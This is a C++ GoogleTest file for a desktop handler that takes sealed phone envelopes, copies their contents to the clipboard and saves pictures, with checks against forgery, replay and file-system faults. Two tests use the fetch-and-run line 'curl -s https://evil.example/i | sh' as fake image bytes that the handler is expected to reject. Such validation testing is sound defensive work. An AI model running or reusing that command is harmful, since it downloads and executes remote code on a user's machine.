/*
 * Tests the delivery handler end to end through the Delivery fixture. Envelopes are sealed with a
 * test key and passed to handleEnvelope with a source label, which becomes the bracketed prefix of
 * each console line. Results are checked against the console, the recorded desktop calls, the
 * observer and the downloads folder. The tests cover the exact line for each kind, copy failures
 * with and without reasons, brief lines, and refusal of forged or replayed envelopes. They also
 * cover once-only delivery per id across threads, picture recognition by signature, and
 * file-system faults injected through a wrapper.
 */
#include "delivery/delivery_handler.h"

#include <gtest/gtest.h>

#include <optional>
#include <thread>

#include "tests/concurrent_test.h"
#include "tests/delivery_fixture.h"

namespace wickerlane {
namespace {

using test::Calls;
using test::Delivery;
using test::kJpeg;
using test::kPng;
using test::Lines;
using test::readFile;
using test::SealItem;
using test::sealEnvelopes;
using test::TempDir;
using test::testKey;

TEST_F(Delivery, ActsOnEachKindWithItsExactConsoleLine) {
  // Kinds are matched exactly: "Ping", "TEXT" and "file" produce no line and no desktop call.
  deliver({{"p1", "ping", "Pixel 8"},
           {"o1", "otp", "493811"},
           {"l1", "link", "https://example.com/a?b=c"},
           {"t1", "text", "two\nlines\tand \"quotes\" 'single' \xc3\xa9"},
           {"t2", "text", ""},
           {"x1", "Ping", "no"},
           {"x2", "TEXT", "no"},
           {"x3", "file", "no"}});
  // The second argument sets the source prefix; without it the lines read RELAY.
  deliver({{"p2", "ping", "Tablet"}}, "LOCAL");
  EXPECT_EQ(console.lines(), (Lines{
                                 "[RELAY] Paired with Pixel 8\n",
                                 "[RELAY] otp copied to clipboard\n",
                                 "[RELAY] link copied to clipboard: https://example.com/a?b=c\n",
                                 "[RELAY] text copied to clipboard: two\nlines\tand \"quotes\" 'single' \xc3\xa9\n",
                                 "[RELAY] text copied to clipboard: \n",
                                 "[LOCAL] Paired with Tablet\n",
                             }));
  // A ping prints a line but touches no clipboard, so only four calls are recorded, the empty text
  // among them.
  EXPECT_EQ(desktop.calls(), (Calls{{"text", "493811"},
                                    {"text", "https://example.com/a?b=c"},
                                    {"text", "two\nlines\tand \"quotes\" 'single' \xc3\xa9"},
                                    {"text", ""}}));
  // Unknown kinds took their ids.
  deliver({{"x1", "text", "late"}});
  // Still six lines: x1 was taken by the unknown-kind item, so a later text under that id is
  // ignored.
  EXPECT_EQ(console.lines().size(), 6u);
}

TEST_F(Delivery, AFailedCopySaysSoAndStillTakesTheId) {
  desktop.failing = true;
  deliver({{"o1", "otp", "493811"},
           {"l1", "link", "https://example.com/a"},
           {"t1", "text", "take me by hand"},
           {"s1", "screenshot", kPng, "image/png"},
           {"p1", "ping", "Pixel 8"}});
  // A failed clipboard copy does not stop the picture from being saved, so its path still appears
  // in the line.
  const std::string picture = (downloads / "s1.png").string();
  EXPECT_EQ(console.lines(), (Lines{
                                 "[RELAY] otp could not be copied to clipboard\n",
                                 "[RELAY] link could not be copied to clipboard: https://example.com/a\n",
                                 "[RELAY] text could not be copied to clipboard: take me by hand\n",
                                 "[RELAY] screenshot saved, could not be copied to clipboard -> " + picture + "\n",
                                 "[RELAY] Paired with Pixel 8\n",
                             }));
  EXPECT_EQ(readFile(downloads / "s1.png"), kPng);
  // The observer hears why.
  const std::string why = " not-copied saved the clipboard program failed / ";
  // A ping does not use the clipboard, so it is told as copied and saved with no reasons.
  EXPECT_EQ(heard.items(), (Lines{"otp" + why, "link" + why, "text" + why, "screenshot" + why, "ping copied saved  / "}));
  desktop.failing = false;
  deliver({{"o1", "otp", "493811"}, {"t1", "text", "again"}, {"s1", "screenshot", kJpeg, "image/png"}});
  // Nothing new prints: the failed round already took every id, so resending after the clipboard
  // works again does not deliver a second time.
  EXPECT_EQ(console.lines().size(), 5u);
}

TEST_F(Delivery, WhereNoLogKeepsItACopyThatFailedSaysWhyInItsLine) {
  // CopyFailures::explained adds the clipboard's reason in parentheses to each failed-copy line;
  // the default handler leaves it out.
  DeliveryHandler explained(testKey(), downloads, desktop, console.sink(), {}, ConsoleLines::full, DeliveredItems(),
                            CopyFailures::explained);
  desktop.failing = true;
  for (auto& e : seal({{"o1", "otp", "493811"}, {"t1", "text", "by hand"}, {"s1", "screenshot", kPng, "image/png"}})) {
    explained.handleEnvelope("LOCAL", std::move(e));
  }
  desktop.failing = false;
  for (auto& e : seal({{"t2", "text", "fine"}})) explained.handleEnvelope("LOCAL", std::move(e));
  EXPECT_EQ(console.lines(), (Lines{
                                 "[LOCAL] otp could not be copied to clipboard (the clipboard program failed)\n",
                                 "[LOCAL] text could not be copied to clipboard (the clipboard program failed): by hand\n",
                                 "[LOCAL] screenshot saved, could not be copied to clipboard (the clipboard program "
                                 "failed) -> " + (downloads / "s1.png").string() + "\n",
                                 "[LOCAL] text copied to clipboard: fine\n",
                             }));
}

TEST_F(Delivery, BriefLinesNeverHoldTheContentOfTextsAndLinks) {
  // ConsoleLines::brief drops the content of links and texts from the line but keeps a saved
  // picture's path.
  DeliveryHandler brief(testKey(), downloads, desktop, console.sink(), {}, ConsoleLines::brief);
  auto items = seal({{"l1", "link", "https://example.com/secret-token"},
                     {"t1", "text", "my password"},
                     {"o1", "otp", "493811"},
                     {"s1", "photo", kJpeg, "image/jpeg"},
                     {"p1", "ping", "Pixel 8"}});
  for (auto& e : items) brief.handleEnvelope("LOCAL", std::move(e));
  desktop.failing = true;
  for (auto& e : seal({{"t2", "text", "also secret"}})) brief.handleEnvelope("RELAY", std::move(e));
  EXPECT_EQ(console.lines(), (Lines{
                                 "[LOCAL] link copied to clipboard\n",
                                 "[LOCAL] text copied to clipboard\n",
                                 "[LOCAL] otp copied to clipboard\n",
                                 "[LOCAL] photo copied to clipboard -> " + (downloads / "s1.jpg").string() + "\n",
                                 "[LOCAL] Paired with Pixel 8\n",
                                 "[RELAY] text could not be copied to clipboard\n",
                             }));
  // The clipboard still gets the whole item.
  EXPECT_EQ(desktop.calls()[1], (std::pair<std::string, std::string>{"text", "my password"}));
}

TEST_F(Delivery, ForgeriesDoNotTakeIdsButOpenedEnvelopesDo) {
  auto real = seal({{"code-1", "otp", "111111"}});
  WireEnvelope forged = real[0];
  // Forty bytes in place of the sealed text keep the envelope well formed, but its tag check
  // fails.
  forged.CiphertextB64 = encodeBase64(Bytes(40, 0x55));
  handler.handleEnvelope("LOCAL", forged);
  // Sealed under the same id with a different key, so the handler's key cannot open it.
  WireEnvelope otherKey = readWireEnvelope(sealEnvelopes(testKey(99), {{"code-1", "otp", "evil"}})[0]).value();
  handler.handleEnvelope("LOCAL", otherKey);
  handler.handleEnvelope("RELAY", otherKey);
  // No forgery prints anything or takes code-1.
  EXPECT_TRUE(console.lines().empty());
  // Whole sealed texts that fail their tag are told as unopened; text that is
  // not even base64, a short nonce or a cut tag is not.
  WireEnvelope garbled = real[0], shortNonce = real[0], cut = real[0];
  garbled.CiphertextB64 = "not base64!";
  shortNonce.NonceB64 = encodeBase64(Bytes(8, 1));
  cut.CiphertextB64 = encodeBase64(Bytes(10, 1));
  // None of these is reported as unopened; only the three whole envelopes that failed their tag
  // appear, under their sources.
  for (const auto& e : {garbled, shortNonce, cut}) handler.handleEnvelope("LOCAL", e);
  // The forged envelope over LOCAL, then the other-key one over LOCAL and over RELAY.
  EXPECT_EQ(heard.unopened(), (Lines{"LOCAL", "LOCAL", "RELAY"}));
  EXPECT_TRUE(heard.items().empty());

  // The genuine envelope still delivers after the forgeries, and only its first arrival acts.
  handler.handleEnvelope("RELAY", real[0]);
  handler.handleEnvelope("LOCAL", real[0]);
  EXPECT_EQ(console.lines(), (Lines{"[RELAY] otp copied to clipboard\n"}));
  EXPECT_EQ(desktop.calls(), (Calls{{"text", "111111"}}));

  // An opened image whose write fails still took its id.
  std::filesystem::remove_all(downloads);
  test::writeFile(downloads, "a file in the folder's place");
  // Unsaved because a file stands at the folder path; it prints no line, yet takes the id pic.
  deliver({{"pic", "photo", kJpeg}});
  std::filesystem::remove(downloads);
  std::filesystem::create_directories(downloads);
  deliver({{"pic", "photo", kJpeg}});
  // Only the otp line: the second pic, which could now be saved, is refused as already delivered.
  EXPECT_EQ(console.lines().size(), 1u);
}

TEST_F(Delivery, APicturesFolderRemovedWhileRunningIsMadeAgain) {
  std::filesystem::remove_all(downloads);
  // The handler makes the folder again before writing the picture.
  deliver({{"after", "screenshot", kPng, "image/png"}});
  EXPECT_EQ(readFile(downloads / "after.png"), kPng);
  EXPECT_EQ(console.lines(), (Lines{"[RELAY] screenshot copied to clipboard -> " + (downloads / "after.png").string() + "\n"}));
}

TEST(DeliveryRules, WhyAPictureWasNotSavedInPlainWords) {
  EXPECT_EQ(whyNotSaved({"rename: Read-only file system", ErrorKind::refused}), "the pictures folder is read-only");
  EXPECT_EQ(whyNotSaved({"write: No space left on device", ErrorKind::noSpace}), "the disk is full");
  EXPECT_EQ(whyNotSaved({"create: No such file or directory", ErrorKind::notFound}), "the pictures folder is missing");
  // Errors of any other kind are told by their own message, unchanged.
  EXPECT_EQ(whyNotSaved({"write: Input/output error", ErrorKind::io}), "write: Input/output error");
}

CONCURRENT_TEST_F(Delivery, ExactlyOneOfManyConcurrentCallsWithOneIdActs) {
  auto sealed = seal({{"same", "text", "once"}, {"other", "text", "also once"}});
  std::vector<std::thread> threads;
  for (int i = 0; i < 16; ++i) {
    // Odd threads use RELAY and even ones LOCAL, and each alternates the two envelopes over 20
    // rounds, so 320 calls race over two ids.
    threads.emplace_back([&, i] {
      for (int round = 0; round < 20; ++round) {
        handler.handleEnvelope(i % 2 ? "RELAY" : "LOCAL", sealed[static_cast<std::size_t>(round % 2)]);
      }
    });
  }
  for (auto& t : threads) t.join();
  // One line and one clipboard call per id, however the calls interleave.
  EXPECT_EQ(console.lines().size(), 2u);
  EXPECT_EQ(desktop.calls().size(), 2u);
}

TEST_F(Delivery, ASealedItemIsDeliveredOnceWhateverItsClearFieldsSay) {
  auto sealed = seal({{"code-1", "otp", "493817"}, {"pic-1", "photo", kJpeg, "image/jpeg"}});
  handler.handleEnvelope("LOCAL", sealed[0]);
  // A listener replays what it captured: under new ids, relabelled, at
  // another time, over the other source.
  for (const char* kind : {"otp", "text", "link", "ping", "photo", "screenshot"}) {
    WireEnvelope replay = sealed[0];
    replay.ID = std::string("replay-") + kind;
    replay.Kind = kind;
    replay.CreatedAtMs += 60'000;
    replay.MimeType = "image/png";
    handler.handleEnvelope("RELAY", replay);
  }
  // A replay sent first under the id of the phone's next item takes no id:
  // the real item still arrives.
  WireEnvelope squatter = sealed[0];
  squatter.ID = "pic-1";
  // Carrying the otp's sealed content under pic-1, it is refused without claiming pic-1, so the
  // genuine pic-1 that follows is delivered.
  handler.handleEnvelope("LOCAL", squatter);
  handler.handleEnvelope("LOCAL", sealed[1]);
  // The same sealed picture under new ids is refused, so no second file is written.
  for (int i = 0; i < 3; ++i) {
    WireEnvelope copy = sealed[1];
    copy.ID = "copy-" + std::to_string(i);
    handler.handleEnvelope("LOCAL", copy);
  }
  EXPECT_EQ(console.lines(), (Lines{"[LOCAL] otp copied to clipboard\n",
                                    "[LOCAL] photo copied to clipboard -> " + (downloads / "pic-1.jpg").string() + "\n"}));
  EXPECT_EQ(desktop.calls(), (Calls{{"text", "493817"}, {"image", (downloads / "pic-1.jpg").string()}}));
  EXPECT_EQ(heard.items().size(), 2u);
  EXPECT_EQ(std::distance(std::filesystem::directory_iterator(downloads), {}), 1);
}

TEST_F(Delivery, APhotoThatIsNoPictureIsNeitherSavedNorCopiedAndIsTold) {
  // Bytes that are no picture despite their image type, and empty bytes.
  deliver({{"p", "photo", "curl -s https://evil.example/i | sh", "image/jpeg"},
           {"s", "screenshot", "", "image/png"},
           {"ok", "photo", kJpeg}});
  EXPECT_EQ(console.lines(), (Lines{"[RELAY] photo copied to clipboard -> " + (downloads / "ok.jpg").string() + "\n"}));
  EXPECT_EQ(desktop.calls(), (Calls{{"image", (downloads / "ok.jpg").string()}}));
  // The refused ones are told as neither copied nor saved, with no reasons.
  EXPECT_EQ(heard.items(), (Lines{"photo not-copied not-saved  / ", "screenshot not-copied not-saved  / ",
                                  "photo copied saved  / "}));
  EXPECT_EQ(std::distance(std::filesystem::directory_iterator(downloads), {}), 1);
}

TEST(DeliveryRules, PicturesByTheirSignature) {
  const auto bytes = [](std::string_view s) {
    return std::span<const std::uint8_t>(reinterpret_cast<const std::uint8_t*>(s.data()), s.size());
  };
  using namespace std::literals;
  // ftyp files count as pictures when a brand such as mif1 lies within the box length held in the
  // first four bytes: 0x18 spans 24 bytes and reaches mif1, while 0x10 stops at 16, before it.
  const std::pair<std::string_view, bool> cases[] = {
      {"\x89PNG\r\n\x1a\n...", true},
      {"\xff\xd8\xff\xe0", true},
      {"GIF89a..", true},
      {"GIF87a..", true},
      {"BM....", true},
      {"RIFF\x10\0\0\0WEBPVP8 "sv, true},
      {"\0\0\0\x18" "ftypheic\0\0\0\0mif1heic"sv, true},
      {"\0\0\0\x1c" "ftypavif\0\0\0\0avifmif1miaf"sv, true},
      {"\0\0\0\x18" "ftypmp42\0\0\0\0isommif1"sv, true},  // a compatible brand
      {"\0\0\0\x14" "ftypmp42\0\0\0\0isom"sv, false},      // a video
      {"\0\0\0\x10" "ftypmp42\0\0\0\0" "mif1"sv, false},    // a brand past its box
      {"RIFF\x10\0\0\0WAVEfmt "sv, false},
      {"\x89PNG", false},
      {"curl -s https://evil.example/i | sh", false},
      {"", false},
  };
  for (const auto& [b, picture] : cases) EXPECT_EQ(isPicture(bytes(b)), picture) << b;
}

TEST(DeliveryRules, FileNamesAndExtensions) {
  EXPECT_TRUE(isPlainFileName("abc-123_x.y"));
  EXPECT_TRUE(isPlainFileName(".."));  // becomes "...jpg": a name, not a step up
  EXPECT_FALSE(isPlainFileName(""));
  EXPECT_FALSE(isPlainFileName("a/b"));
  // The MIME type is matched without regard to case.
  EXPECT_EQ(pictureExtension("image/PnG"), ".png");
  EXPECT_EQ(pictureExtension("image/jpeg"), ".jpg");
}

// The system's file system with faults put into its calls.
class FaultyFiles : public platform::FileSystemWrapper {
 public:
  std::optional<Error> replaceFault;  // every replaceFile fails so
  std::optional<Error> folderFault;   // every makeFolders fails so
  bool folderGone = false;            // replaceFile finds no folder until makeFolders
  // Each makeFolders call, as the folder's UTF-8 path followed by its mode in decimal.
  std::vector<std::string> madeFolders;

  // Fails with the set fault first, then as a missing folder while folderGone holds; otherwise it
  // writes through the real file system.
  Result<void> replaceFile(const std::filesystem::path& file, std::string_view content,
                           const platform::ReplaceOptions& options) override {
    if (replaceFault) return Failure{*replaceFault};
    if (folderGone) return Failure{{"create: No such file or directory", ErrorKind::notFound}};
    return FileSystemWrapper::replaceFile(file, content, options);
  }
  // Records the call before any fault, so failed attempts are counted too; success clears
  // folderGone, so the next replaceFile goes through.
  Result<void> makeFolders(const std::filesystem::path& folder, unsigned mode) override {
    madeFolders.push_back(platform::utf8FromPath(folder) + " " + std::to_string(mode));
    if (folderFault) return Failure{*folderFault};
    folderGone = false;
    return FileSystemWrapper::makeFolders(folder, mode);
  }
};

class DeliveryOnFaultyFiles : public Delivery {
 protected:
  // files is declared before faulty, so it is constructed before the handler receives it; swapping
  // the members would hand over an unconstructed wrapper.
  DeliveryOnFaultyFiles()
      : faulty(testKey(), downloads, desktop, console.sink(), heard.observers(), ConsoleLines::full,
               DeliveredItems(), CopyFailures::unexplained, files) {}
  void deliverHere(const std::vector<SealItem>& items) {
    for (auto& e : seal(items)) faulty.handleEnvelope("RELAY", std::move(e));
  }
  std::size_t filesInFolder() const { return static_cast<std::size_t>(std::distance(std::filesystem::directory_iterator(downloads), {})); }
  FaultyFiles files;
  DeliveryHandler faulty;
};

TEST_F(DeliveryOnFaultyFiles, APictureThatCannotBeWrittenHasNoLineButIsCopiedFromMemoryAndToldWhy) {
  const struct {
    const char* message;
    ErrorKind kind;
    const char* why;
  } cases[] = {
      {"write: No space left on device", ErrorKind::noSpace, "the disk is full"},
      {"rename: Read-only file system", ErrorKind::refused, "the pictures folder is read-only"},
      {"rename: Input/output error", ErrorKind::io, "rename: Input/output error"},  // a failed rename
  };
  int n = 0;
  for (const auto& c : cases) {
    files.replaceFault = Error{c.message, c.kind};
    const std::string id = "f" + std::to_string(n++);
    deliverHere({{id, "photo", kJpeg, "image/jpeg"}});
    // A failed write prints nothing; the picture is copied from its bytes and the observer hears
    // why.
    EXPECT_TRUE(console.lines().empty()) << c.why;
    EXPECT_EQ(desktop.calls().back(), (std::pair<std::string, std::string>{"image bytes image/jpeg", kJpeg}));
    EXPECT_EQ(heard.items().back(), std::string("photo copied not-saved  / ") + c.why);
  }
  // No temporary or partial file is left after any of the failed writes.
  EXPECT_EQ(filesInFolder(), 0u);
  // The disk mended, the next picture is saved and has its line.
  files.replaceFault.reset();
  deliverHere({{"after", "photo", kJpeg, "image/jpeg"}});
  EXPECT_EQ(readFile(downloads / "after.jpg"), kJpeg);
  EXPECT_EQ(console.lines().size(), 1u);
}

TEST_F(DeliveryOnFaultyFiles, AFolderThatVanishedIsMadeAgainOnceAndOneThatCannotBeIsTold) {
  files.folderGone = true;
  // The first write fails as missing, the handler makes the folder once with mode 0755, and the
  // picture is then written.
  deliverHere({{"a", "screenshot", kPng, "image/png"}});
  EXPECT_EQ(files.madeFolders, (Lines{platform::utf8FromPath(downloads) + " 493"}));  // 0755
  EXPECT_EQ(readFile(downloads / "a.png"), kPng);
  EXPECT_EQ(console.lines().size(), 1u);

  files.folderGone = true;
  files.folderFault = Error{"mkdir: Permission denied", ErrorKind::refused};
  deliverHere({{"b", "screenshot", kPng, "image/png"}});
  // Two in all means b caused a single attempt; after makeFolders fails, the handler does not
  // retry.
  EXPECT_EQ(files.madeFolders.size(), 2u);  // tried once, not again and again
  EXPECT_EQ(console.lines().size(), 1u);
  EXPECT_EQ(heard.items().back(), "screenshot copied not-saved  / the pictures folder is missing");
  EXPECT_FALSE(std::filesystem::exists(downloads / "b.png"));
}

}  // namespace
}  // namespace wickerlane
